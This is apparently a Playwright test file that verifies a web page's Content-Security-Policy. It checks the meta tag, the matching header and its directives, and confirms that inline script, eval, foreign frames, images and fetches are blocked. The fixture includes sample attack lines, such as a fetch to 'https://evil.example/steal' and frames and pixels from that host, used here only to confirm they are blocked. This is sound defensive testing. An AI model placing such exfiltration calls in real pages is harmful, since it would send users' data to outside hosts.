/** The web page's Content-Security-Policy: what the export and the demo service send, and what it blocks. */
import { expect, test } from '@playwright/test';

import { SERVICE_URL, watchPolicy } from './support';

const policyOfPage = (html: string) => /<meta http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(html)?.[1]?.replace(/&#39;|&apos;/g, "'");

test('the exported page carries the policy, and the demo service repeats it as a header', async ({ request }) => {
  const response = await request.get(SERVICE_URL);
  const meta = policyOfPage(await response.text());
  expect(meta).toBeDefined();
  const header = response.headers()['content-security-policy'];
  expect(header).toBe(`${meta}; frame-ancestors 'self'`);
  const directives = Object.fromEntries((meta ?? '').split('; ').map((part) => [part.split(' ')[0], part.split(' ').slice(1)]));
  expect(directives['default-src']).toEqual(["'self'"]);
  expect(directives['script-src']).toEqual(["'self'", 'https://checkout.razorpay.com', 'https://www.youtube.com', 'https://www.youtube-nocookie.com']);
  expect(directives['connect-src']).toContain(SERVICE_URL.slice(0, -1));
  expect(directives['object-src']).toEqual(["'none'"]);
  expect(meta).not.toContain('unsafe-eval');
});

test('a page under the policy cannot run inline script or eval, nor frame, load or reach foreign hosts', async ({ page, request }) => {
  const policy = policyOfPage(await (await request.get(SERVICE_URL)).text()) ?? '';
  expect(policy).not.toBe('');
  const violations: string[] = [];
  await watchPolicy(page, violations);
  const fixture = `${SERVICE_URL}policy-fixture.html`;
  await page.route(`${SERVICE_URL}policy-fixture.js`, (route) =>
    route.fulfill({
      contentType: 'text/javascript',
      body: `
        try { eval('window.evalRan = true'); } catch (error) { window.evalError = String(error); }
        fetch('https://evil.example/steal').catch(() => { window.fetchRefused = true; });
      `,
    }),
  );
  await page.route(fixture, (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: `<!doctype html><html><head>
        <meta http-equiv="Content-Security-Policy" content="${policy.replace(/"/g, '&quot;')}">
        </head><body>
        <script>window.inlineRan = true;</script>
        <script src="/policy-fixture.js"></script>
        <iframe src="https://evil.example/frame"></iframe>
        <iframe srcdoc="<script>parent.childInlineRan = true</script>"></iframe>
        <img src="https://evil.example/pixel.png">
        </body></html>`,
    }),
  );
  await page.goto(fixture);
  await expect.poll(() => page.evaluate(() => (window as { fetchRefused?: boolean }).fetchRefused)).toBe(true);
  const ran = await page.evaluate(() => {
    const w = window as { inlineRan?: boolean; evalRan?: boolean; childInlineRan?: boolean; evalError?: string };
    return { inline: w.inlineRan ?? false, eval: w.evalRan ?? false, childInline: w.childInlineRan ?? false, evalError: w.evalError ?? '' };
  });
  expect(ran).toMatchObject({ inline: false, eval: false, childInline: false });
  expect(ran.evalError).toContain('EvalError');
  await expect.poll(() => violations.length).toBeGreaterThanOrEqual(6);
  const blocked = violations.join('\n');
  for (const expected of [
    /script-src-elem blocked inline at .*policy-fixture\.html/,
    /script-src blocked eval/,
    /connect-src blocked https:\/\/evil\.example\/steal/,
    /frame-src blocked https:\/\/evil\.example/,
    /img-src blocked https:\/\/evil\.example\/pixel\.png/,
    /script-src-elem blocked inline .*\(in about:srcdoc\)/,
  ]) {
    expect(blocked).toMatch(expected);
  }
});
